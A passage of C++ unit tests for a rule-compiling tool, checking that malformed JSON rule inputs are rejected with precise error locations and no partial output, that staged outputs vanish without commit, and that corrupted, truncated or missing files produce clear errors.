       "/whitelists/rules_whitelist/entries/0/rules/0", "out of range"},
      {R"({"rules_dump": {"rules": [{"id": 1, "pattern": "(?<bad"}]}})",
       "/rules_dump/rules/0/pattern", "does not compile"},
      {R"({"rules_dump": {"rules": [{"id": 1, "levels": 2}]}})", "/rules_dump/rules/0/levels",
       "unknown field"},
      {R"({"rules_dump": {"rules": [{"id": 1, "target_filters": 8}]}})",
       "/rules_dump/rules/0/target_filters", "out of range"},
      {R"({"script_rules": {"index": {"*": "nowhere"}, "files": {}}})", "/script_rules/index/*",
       "no rule file"},
      {R"({"whitelists": {"rules_whitelist": {"version": 5, "entries": []}}})",
       "/whitelists/rules_whitelist/version", "out of range"},
      {R"({"whitelists": {"rules_whitelist": {"version": 4, "entries": []}},
           "danger_marks": ["relative/x.php"]})",
       "/danger_marks/0", "absolute path"},
  };
  for (const Case &c : cases) {
    // A new directory for each case, so that output found below can only come from this run.
    TempDir dir;
    std::string src = dir.path + "/bad.json";
    // The temporary stream is closed at the end of the statement, so the file is complete before
    // the tool starts.
    std::ofstream(src) << c.text;
    RunResult r = run_tool({"build", src, "--out", dir.path + "/out"}, dir.path);
    EXPECT_NE(r.status, 0) << c.text;
    // The message must begin its report with file, place and problem in that form, so the place is
    // searched together with its separators.
    EXPECT_NE(r.err.find(src + ": " + c.place + ": "), std::string::npos) << r.err;
    EXPECT_NE(r.err.find(c.problem), std::string::npos) << r.err;
    EXPECT_FALSE(fs::exists(dir.path + "/out/.rules.v2")) << c.text;
    // Nothing at all is written, not even the parts that were fine.
    EXPECT_FALSE(fs::exists(dir.path + "/out/rules_whitelist")) << c.text;
    EXPECT_FALSE(fs::exists(dir.path + "/out/.rules")) << c.text;
  }
}

TEST(OutputSet, NothingStaysBehindWithoutCommit) {
  TempDir dir;
  {
    rulec::OutputSet out;
    // Adding a file already creates its parent directory. That directory stays when the set is
    // dropped, which is why it is checked for being empty and not for being absent.
    out.add(dir.path + "/a/one", {1, 2, 3});
    // The caller writes to the returned path itself. The final name must not appear unless
    // commit() is called.
    std::string staged = out.stage_path(dir.path + "/two");
    std::ofstream(staged) << "partial";
    // Destroyed without commit, as after a failure part-way through a build.
  }
  EXPECT_TRUE(fs::is_empty(dir.path + "/a"));
  EXPECT_FALSE(fs::exists(dir.path + "/two"));
  {
    rulec::OutputSet out;
    out.add(dir.path + "/a/one", {1, 2, 3});
    out.commit();
  }
  EXPECT_EQ(fs::file_size(dir.path + "/a/one"), 3u);
  // Only the directory a may be left: the staged file from the first block must be gone, under
  // whatever name it had.
  EXPECT_EQ(std::distance(fs::directory_iterator(dir.path), fs::directory_iterator{}), 1);
}

TEST(Inspect, UnreadableFilesGetAClearError) {
  TempDir dir;
  std::ofstream(dir.path + "/junk") << "hello world, not a rule file";
  // Damaged or unknown input must end in exit code 1 with a message; a crash would show as another
  // status.
  RunResult r = run_tool({"inspect", dir.path + "/junk"}, dir.path);
  EXPECT_EQ(r.status, 1);
  EXPECT_NE(r.err.find("not a file kind this tool reads"), std::string::npos) << r.err;
  // A dump whose image is damaged: the restore refuses it.
  RunResult b = run_tool({"build", kExample, "--out", dir.path + "/out"}, dir.path);
  ASSERT_EQ(b.status, 0) << b.err;
  std::string dump = slurp(dir.path + "/out/.rules");
  // XOR with a nonzero value is certain to change the byte, and the middle of the file lies well
  // past its beginning, so the kind of file is still recognised and the restore has to refuse it.
  dump[dump.size() / 2] ^= 0x5A;
  std::ofstream(dir.path + "/out/.rules", std::ios::binary | std::ios::trunc) << dump;
  r = run_tool({"inspect", dir.path + "/out/.rules"}, dir.path);
  EXPECT_EQ(r.status, 1);
  EXPECT_NE(r.err.find("cannot be restored"), std::string::npos) << r.err;
  // A prepared dump cut short is no longer recognised as one.
  std::string prepared = slurp(dir.path + "/out/.rulesdump");
  // Taking 100 bytes off the end leaves the header as it was, so the recorded size no longer
  // agrees with the file's length.
  std::ofstream(dir.path + "/out/.rulesdump", std::ios::binary | std::ios::trunc)
      << prepared.substr(0, prepared.size() - 100);
  r = run_tool({"inspect", dir.path + "/out/.rulesdump"}, dir.path);
  // Only the exit code is checked; the tool's output is printed if it accepts the file after all.
  EXPECT_EQ(r.status, 1) << r.out;
  r = run_tool({"inspect", dir.path + "/missing"}, dir.path);
  EXPECT_EQ(r.status, 1);
  // For a missing file, the system's own error text must reach the user.
  EXPECT_NE(r.err.find("No such file"), std::string::npos) << r.err;
}

}  // namespace
